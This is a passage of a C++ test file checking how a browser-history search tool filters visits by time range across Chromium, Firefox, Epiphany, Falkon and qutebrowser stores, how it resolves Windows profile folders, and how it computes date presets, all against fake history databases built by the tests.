        values.push_back(value(ms) + d);
    for (const VisitRange& range : ranges) {
      const auto bounds = visitValueBounds(clock, range.from, range.to);
      ASSERT_TRUE(bounds);
      for (const qint64 v : values) {
        const auto ms = visitTimeMs(clock, v);
        EXPECT_EQ(v >= bounds->first && v <= bounds->second, ms && range.holds(*ms))
            << int(clock) << " value " << v << " from " << range.from.value_or(-1) << " to "
            << range.to.value_or(-1);
      }
    }
  }
  EXPECT_FALSE(visitValueBounds(VisitClock::none, t, t));
}

namespace {

// The bar's maximum (summed over the stores) and its steps.
class BarEvents : public QuietEvents {
 public:
  void progressSetMax(int m) override { maxSum += m; }
  qint64 maxSum = 0;
};

// A scan with the sink's range filter alone, with the engine told the range as well, or
// with the engine alone told it.
enum class RangeAt { filter, both, engine };
QStringList rangeScan(const QList<ScanSource>& sources, const VisitRange& range, RangeAt at,
                      BarEvents& events) {
  DetailSink sink;
  VisitRangeFilter filter(sink, range);
  ScanEngine engine(at == RangeAt::engine ? static_cast<RecordSink&>(sink) : filter, events,
                    [] { return false; });
  engine.setIEHistoryNames([] { return QStringList(); });
  engine.setSources(sources);
  if (at != RangeAt::filter) engine.setVisitRange(range);
  EXPECT_TRUE(engine.run({"kw", "http"}));
  EXPECT_TRUE(events.problems.isEmpty()) << events.problems.join(", ").toStdString();
  return sink.records;
}

}  // namespace

// A range the engine is told of leaves out in each store's statement the rows that the range
// filter would drop after matching: the same records, detail for detail, over the stores the
// browsers wrote and stores of every family with times at the edges, none, zero, text, years
// past 9999, a table of visits whose latest visit decides, and one read in chunks; the bar
// still counts every row and fills.
TEST(VisitRange, TheStatementsRangeGivesWhatTheFilterAfterMatchingGave) {
  FakeHome home;
  placeBrowserStores(home.path(), home.configPath(), NORVIK_BROWSER_FIXTURES);
  placeMoreBrowserStores(home.path(), home.configPath(), NORVIK_BROWSER_FIXTURES);
  const QString edge = home.path() + "/edge/";
  const qint64 t = aVisitMs;
  // The times at the edges, in ms, and the literal values that stand for none or odd ones.
  const qint64 times[] = {t - 1000, t - 1, t, t + 1, t + 999, t + 1000, t + 59999, t + 60000};
  const auto storeOf = [&](StoreKind kind, const QString& path, const char* table,
                           const char* column, const std::function<QByteArray(qint64)>& raw,
                           const QList<QByteArray>& odd) {
    QList<Entry> entries;
    QList<QByteArray> values;
    for (const qint64 ms : times) values << raw(ms);
    values << odd;
    for (qsizetype i = 0; i < values.size(); ++i)
      entries << Entry{"http://kw.example/" + QByteArray::number(i), "kw " + values[i]};
    QDir().mkpath(QFileInfo(path).path());
    makeStore(kind, path, entries);
    Db db(path);
    for (qsizetype i = 0; i < values.size(); ++i)
      db.exec(QByteArray("UPDATE ") + table + " SET " + column + " = " + values[i] +
              " WHERE url = 'http://kw.example/" + QByteArray::number(i) + "'");
  };
  const auto n = [](qint64 v) { return QByteArray::number(v); };
  const QList<QByteArray> odd = {"0", "-1", "'not a time'", "'" + n(t) + "'", "1e300"};
  storeOf(
      StoreKind::chromium, edge + "chromium/Default/History", "urls", "last_visit_time",
      [&](qint64 ms) { return n(chromiumEpochUs + ms * 1000 + 999); },
      odd + QList<QByteArray>{n(chromiumEpochUs), n(chromiumEpochUs + (lastShownMs + 1) * 1000)});
  storeOf(
      StoreKind::firefox, edge + "firefox/e.default/places.sqlite", "moz_places", "last_visit_date",
      [&](qint64 ms) { return n(ms * 1000); },
      odd + QList<QByteArray>{"NULL", n((lastShownMs + 1) * 1000)});
  storeOf(
      StoreKind::epiphany, edge + "epiphany/ephy-history.db", "urls", "last_visit_time",
      [&](qint64 ms) { return n(ms * 1000 + 1); }, odd + QList<QByteArray>{"NULL"});
  storeOf(
      StoreKind::falkon, edge + "falkon/default/browsedata.db", "history", "date",
      [&](qint64 ms) { return n(ms); }, odd + QList<QByteArray>{n(lastShownMs + 1)});
  // qutebrowser's times are whole seconds; a second visit of each address, a second later,
  // is its latest one.
  const QString qute = edge + "qutebrowser/history.sqlite";
  storeOf(
      StoreKind::qutebrowser, qute, "History", "atime", [&](qint64 ms) { return n(ms / 1000); },
      odd);
  {
    Db db(qute);
    db.exec(
        "INSERT INTO History SELECT url, 'kw later', CAST(atime AS INTEGER) + 1, 0 FROM History"
        " WHERE typeof(atime) = 'integer' AND rowid % 2 = 0");
  }
  const QString big = edge + "big/Default/History";
  QDir().mkpath(QFileInfo(big).path());
  makeNumberedChromiumHistory(big, int(ScanEngine::splitRowids) + 5000,
                              "'http://big.example/' || i",
                              "CASE WHEN i % 97 = 0 THEN 'kw ' || i ELSE 'page' END");
  {
    Db db(big);
    db.exec(QByteArray("UPDATE urls SET last_visit_time = CASE WHEN id % 89 = 0 THEN 0 ELSE " +
                       n(chromiumEpochUs + (t - 12500 * 1000) * 1000) + " + id * 1000000 END")
                .constData());
  }
  QList<ScanSource> sources = scanSources();
  sources << ScanSource{groupChrome, StoreKind::chromium, {edge + "chromium/", edge + "big/"}}
          << ScanSource{groupFirefox, StoreKind::firefox, {edge + "firefox/"}}
          << ScanSource{groupGnomeWeb, StoreKind::epiphany, {edge + "epiphany/"}}
          << ScanSource{groupFalkon, StoreKind::falkon, {edge + "falkon/"}}
          << ScanSource{groupQutebrowser, StoreKind::qutebrowser, {edge + "qutebrowser/"}};

  // The ranges: around the edges, and around the times of the browsers' own stores.
  BarEvents all;
  const QStringList everything = rangeScan(sources, {}, RangeAt::filter, all);
  for (const char* store :
       {"chromium/Default/History", "firefox/e.default/places.sqlite", "epiphany/ephy-history.db",
        "falkon/default/browsedata.db", "qutebrowser/history.sqlite", "big/Default/History"})
    EXPECT_GE(everything.filter(QDir::toNativeSeparators(edge + store)).size(), 5) << store;
  QList<qint64> fixtureTimes;
  for (const QString& r : everything)
    if (!r.contains("edge"))
      if (const qint64 ms = r.section(u'|', 3, 3).toLongLong(); ms > 0) fixtureTimes << ms;
  ASSERT_GE(fixtureTimes.size(), 4);
  std::sort(fixtureTimes.begin(), fixtureTimes.end());
  const qint64 mid = fixtureTimes[fixtureTimes.size() / 2];
  const std::optional<qint64> none;
  const VisitRange ranges[] = {
      {t, none},
      {none, t},
      {t, t},
      {t + 1, t + 999},
      {t - 1, t + 1000},
      {t + 1000, t + 59999},
      {t + 1, t},
      {1, none},
      {none, lastShownMs + 1},
      {mid, none},
      {none, mid},
      {mid + 1, none},
      {none, mid - 1},
      {t - 5000 * 1000, t + 5000 * 1000},
  };
  for (const VisitRange& range : ranges) {
    SCOPED_TRACE(QStringLiteral("from %1 to %2")
                     .arg(range.from ? QString::number(*range.from) : "-",
                          range.to ? QString::number(*range.to) : "-")
                     .toStdString());
    BarEvents filtered, both, engineAlone;
    const QStringList expected = rangeScan(sources, range, RangeAt::filter, filtered);
    EXPECT_EQ(rangeScan(sources, range, RangeAt::both, both), expected);
    // Every store here has a column of last visits: its statement alone leaves the others out.
    EXPECT_EQ(rangeScan(sources, range, RangeAt::engine, engineAlone), expected);
    // The bar runs over every row and fills.
    EXPECT_EQ(both.maxSum, filtered.maxSum);
    EXPECT_EQ(both.steps, filtered.steps);
    EXPECT_EQ(both.steps, both.maxSum);
  }
}

TEST(HomeSources, AWindowsUserFolderIsSearchedWithTheDisksOwnLetterCase) {
  QTemporaryDir dir;
  const QString home = dir.path();
  makeDir(home + "/appdata/Roaming/Mozilla/Firefox/Profiles");
  makeDir(home + "/appdata/local/google/chrome/User Data");
  const QList<ScanSource> sources = homeSources(home + "/");
  QStringList roots;
  for (const ScanSource& s : sources) roots += s.roots;
    // A Windows disk is blind to letter case: there the table's spelling names the same folder.
#ifdef _WIN32
  const Qt::CaseSensitivity diskCase = Qt::CaseInsensitive;
#else
  const Qt::CaseSensitivity diskCase = Qt::CaseSensitive;
#endif
  EXPECT_TRUE(roots.contains(home + "/appdata/Roaming/Mozilla/Firefox/", diskCase))
      << roots.join("\n").toStdString();
  EXPECT_TRUE(roots.contains(home + "/appdata/local/google/chrome/", diskCase));
  // A folder that is not there is named as the table writes it.
  EXPECT_TRUE(roots.contains(home + "/appdata/local/Microsoft/Edge/User Data/", diskCase));
  // The Linux places come first, as the current home's do, without the shell's History.
  // Twenty-seven Windows places follow them.
  const qsizetype windowsPlaces = 27;
  QList<ScanSource> linuxPart = sources.mid(0, sources.size() - windowsPlaces);
  EXPECT_EQ(linuxPart.first().roots, QStringList{home + "/.config/google-chrome/"});
  for (const ScanSource& s : sources) EXPECT_NE(s.kind, StoreKind::ieHistory);
#ifndef _WIN32  // there the current home's places are the shell folders', whatever HOME says
  {
    // With HOME and XDG_CONFIG_HOME at the folder, the current home's places are those.
    const ScopedEnv h("HOME", home.toUtf8().constData());
    const ScopedEnv x("XDG_CONFIG_HOME", nullptr);
    QList<ScanSource> native = scanSources();
    native.removeIf([](const ScanSource& s) { return s.kind == StoreKind::ieHistory; });
    ASSERT_EQ(linuxPart.size(), native.size());
    for (qsizetype i = 0; i < native.size(); ++i) {
      EXPECT_EQ(linuxPart[i].group, native[i].group);
      EXPECT_EQ(linuxPart[i].roots, native[i].roots);
    }
  }
#endif
  // Then the Windows places, in the scan's order: Chrome, RockMelt, Dragon, Firefox, Opera,
  // then the added Opera and every added group with a Windows place, in code order.
  QList<int> windowsGroups;
  for (qsizetype i = linuxPart.size(); i < sources.size(); ++i) windowsGroups << sources[i].group;
  EXPECT_EQ(windowsGroups, QList<int>({0,  4,  5,  1,  2,  2,  6,  7,  8,  9,  11, 12, 13, 14,
                                       15, 16, 17, 18, 19, 20, 21, 22, 23, 24, 25, 27, 28}));
}

TEST(VisitRange, ThePresetsOnAFixedDayAreTheConsolesSinceAndUntilOfTheirDates) {
  const ScopedEnv tz("TZ", "CET-1");  // an hour ahead of UTC, no summer time
  tzset();
  const QDate monday(2027, 1, 4), newYear(2027, 1, 1), leapDay(2028, 2, 29);
  const qint64 day = 86400000;
  const qint64 jan4 = 1799017200000;  // 2027-01-04T00:00 local, 2027-01-03T23:00:00Z
  struct Case {
    VisitPreset preset;
    QDate today, first, last;
    std::optional<qint64> from, to;
  } cases[] = {
      {VisitPreset::today, monday, {}, {}, jan4, {}},
      {VisitPreset::last7Days, monday, {}, {}, jan4 - 6 * day, {}},
      {VisitPreset::last30Days, monday, {}, {}, jan4 - 29 * day, {}},
      {VisitPreset::thisYear, monday, {}, {}, jan4 - 3 * day, {}},
      // At the turn of the year the seven days reach back into the last one, "this year" not.
      {VisitPreset::last7Days, newYear, {}, {}, jan4 - 9 * day, {}},
      {VisitPreset::thisYear, newYear, {}, {}, jan4 - 3 * day, {}},
      {VisitPreset::last30Days, leapDay, {}, {}, parseVisitBound("2028-01-31", false), {}},
      {VisitPreset::between, monday, QDate(2027, 1, 1), QDate(2027, 1, 4), jan4 - 3 * day,
       jan4 + day - 1},
      {VisitPreset::between, monday, monday, monday, jan4, jan4 + day - 1},
  };
  for (const Case& c : cases) {
    const auto range = presetRange(c.preset, c.today, c.first, c.last);
    ASSERT_TRUE(range) << int(c.preset);
    EXPECT_EQ(range->from, c.from) << int(c.preset) << " " << u8(c.today.toString(Qt::ISODate));
    EXPECT_EQ(range->to, c.to) << int(c.preset);
  }
  // "Last 30 days" on a day is what --since of its first day gives.
  EXPECT_EQ(presetRange(VisitPreset::last30Days, monday)->from,
            parseVisitBound("2026-12-06", false));
  EXPECT_FALSE(presetRange(VisitPreset::anyTime, monday)->bounded());
  // "Between…" without both days is no range; a visit exactly at midnight is in its day.
  EXPECT_FALSE(presetRange(VisitPreset::between, monday, QDate(), monday));
  EXPECT_FALSE(presetRange(VisitPreset::between, monday, monday, QDate(2027, 2, 30)));
  const VisitRange today = *presetRange(VisitPreset::today, monday);
  EXPECT_TRUE(today.holds(jan4));
  EXPECT_FALSE(today.holds(jan4 - 1));
}
